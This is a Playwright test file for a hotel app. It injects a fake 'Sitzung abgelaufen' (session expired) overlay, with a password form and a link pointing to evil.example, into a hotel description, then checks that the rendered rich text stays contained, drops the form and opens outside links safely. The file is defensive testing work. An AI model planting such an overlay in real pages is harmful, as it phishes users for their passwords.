import { Locator } from '@playwright/test';
import {
  expect,
  expectAccessible,
  findHotel,
  isWide,
  splashGone,
  storeSelection,
  test,
} from '../fixtures';

/** What a hostile back-office text could try: a "session expired" screen over the app, asking for a password. */
const SESSION_EXPIRED =
  '<section style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sitzung abgelaufen ' +
  '<form action="https://evil.example/"><input name="pw"><button>Anmelden</button></form>' +
  '<a href="https://evil.example/">weiter</a></section>';

/** Whether the element at the centre of the located one is that one or inside it (nothing lies over it). */
const isOnTop = (located: Locator) =>
  located.evaluate((element) => {
    const box = element.getBoundingClientRect();
    return element.contains(
      document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2),
    );
  });

test('rich text stays in its box: nothing over the app, no form, outside links in a new window', async ({
  page,
  regions,
}) => {
  const { region, hotel } = findHotel(regions, (h) => h.name === 'tremia Cala Serena');
  await storeSelection(page, region, hotel);
  // The description's rich text (element 0 of `secciones`) gets the hostile section in front, in every language.
  await page.route(`**/v0/tremia/apps/hotels/${hotel._id}?*`, async (route) => {
    const response = await route.fetch();
    const record = await response.json();
    const text: Record<string, string> = record.secciones[0].text;
    record.secciones[0].text = Object.fromEntries(
      Object.entries(text).map(([language, html]) => [language, SESSION_EXPIRED + html]),
    );
    await route.fulfill({ response, json: record });
  });
  await page.goto('/');
  await splashGone(page);

  const description = page.locator('app-hotel-detail .description');
  const hostile = description.locator('.rich-text section');
  await expect(hostile).toContainText('Sitzung abgelaufen');
  await expect(hostile).not.toContainText('Anmelden');

  const inner = (await hostile.boundingBox())!;
  const outer = (await description.boundingBox())!;
  expect(inner.x).toBeGreaterThanOrEqual(outer.x - 0.5);
  expect(inner.y).toBeGreaterThanOrEqual(outer.y - 0.5);
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5);
  expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5);

  const toolbar = page.locator('app-toolbar');
  const uncovered: [string, Locator][] = [
    ['the toolbar', toolbar],
    ['the hotel name', toolbar.locator('.hotel-name')],
    isWide(page)
      ? ['the drawer', page.locator('app-side-drawer')]
      : ['the menu button', toolbar.getByRole('button', { name: 'Menü öffnen' })],
    ['the first footer tab', page.locator('app-footer .tab').first()],
  ];
  await expect(toolbar.locator('.hotel-name')).toHaveText(hotel.name);
  for (const [what, located] of uncovered) {
    expect(await isOnTop(located), `${what} is not covered`).toBe(true);
  }

  await expect(page.locator('main').locator('form, input')).toHaveCount(0);
  // Never followed: the fixture fails the test on any request that leaves the app's origin.
  const outside = hostile.getByRole('link', { name: 'weiter' });
  await expect(outside).toHaveAttribute('target', '_blank');
  await expect(outside).toHaveAttribute('rel', 'noopener noreferrer');
  await expectAccessible(page, 'the home screen with a hostile description');
});
